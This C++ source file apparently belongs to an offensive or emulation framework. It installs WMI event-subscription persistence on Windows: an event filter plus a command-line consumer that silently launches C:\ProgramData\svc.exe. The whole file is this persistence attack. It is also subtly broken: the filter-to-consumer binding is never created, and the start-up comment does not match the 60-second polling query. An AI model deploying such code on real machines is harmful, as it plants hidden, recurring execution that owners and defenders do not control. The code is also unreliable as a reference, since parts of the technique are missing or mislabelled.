// Subscribes a command to a WMI event so that it runs at every start-up.
#include "../wren.h"
#include <wbemidl.h>
#include <comdef.h>

static void Run() {
  CoInitializeEx(nullptr, COINIT_MULTITHREADED);
  IWbemLocator* loc = nullptr;
  CoCreateInstance(CLSID_WbemLocator, nullptr, CLSCTX_INPROC_SERVER, IID_IWbemLocator, (void**)&loc);
  IWbemServices* svc = nullptr;
  loc->ConnectServer(_bstr_t(L"ROOT\\subscription"), nullptr, nullptr, nullptr, 0, nullptr, nullptr, &svc);
  IWbemClassObject* cls = nullptr;
  svc->GetObject(_bstr_t(L"__EventFilter"), 0, nullptr, &cls, nullptr);
  IWbemClassObject* filter = nullptr;
  cls->SpawnInstance(0, &filter);
  _variant_t q(L"SELECT * FROM __InstanceModificationEvent WITHIN 60 WHERE TargetInstance ISA 'Win32_PerfFormattedData_PerfOS_System'");
  filter->Put(L"Query", 0, &q, 0);
  svc->PutInstance(filter, WBEM_FLAG_CREATE_OR_UPDATE, nullptr, nullptr);
  svc->GetObject(_bstr_t(L"CommandLineEventConsumer"), 0, nullptr, &cls, nullptr);
  IWbemClassObject* consumer = nullptr;
  cls->SpawnInstance(0, &consumer);
  _variant_t cmd(L"cmd.exe /c start /min C:\\ProgramData\\svc.exe");
  consumer->Put(L"CommandLineTemplate", 0, &cmd, 0);
  svc->PutInstance(consumer, WBEM_FLAG_CREATE_OR_UPDATE, nullptr, nullptr);
  svc->GetObject(_bstr_t(L"__FilterToConsumerBinding"), 0, nullptr, &cls, nullptr);
}

int main() {
  if (wren::Armed()) Run();
  return 0;
}
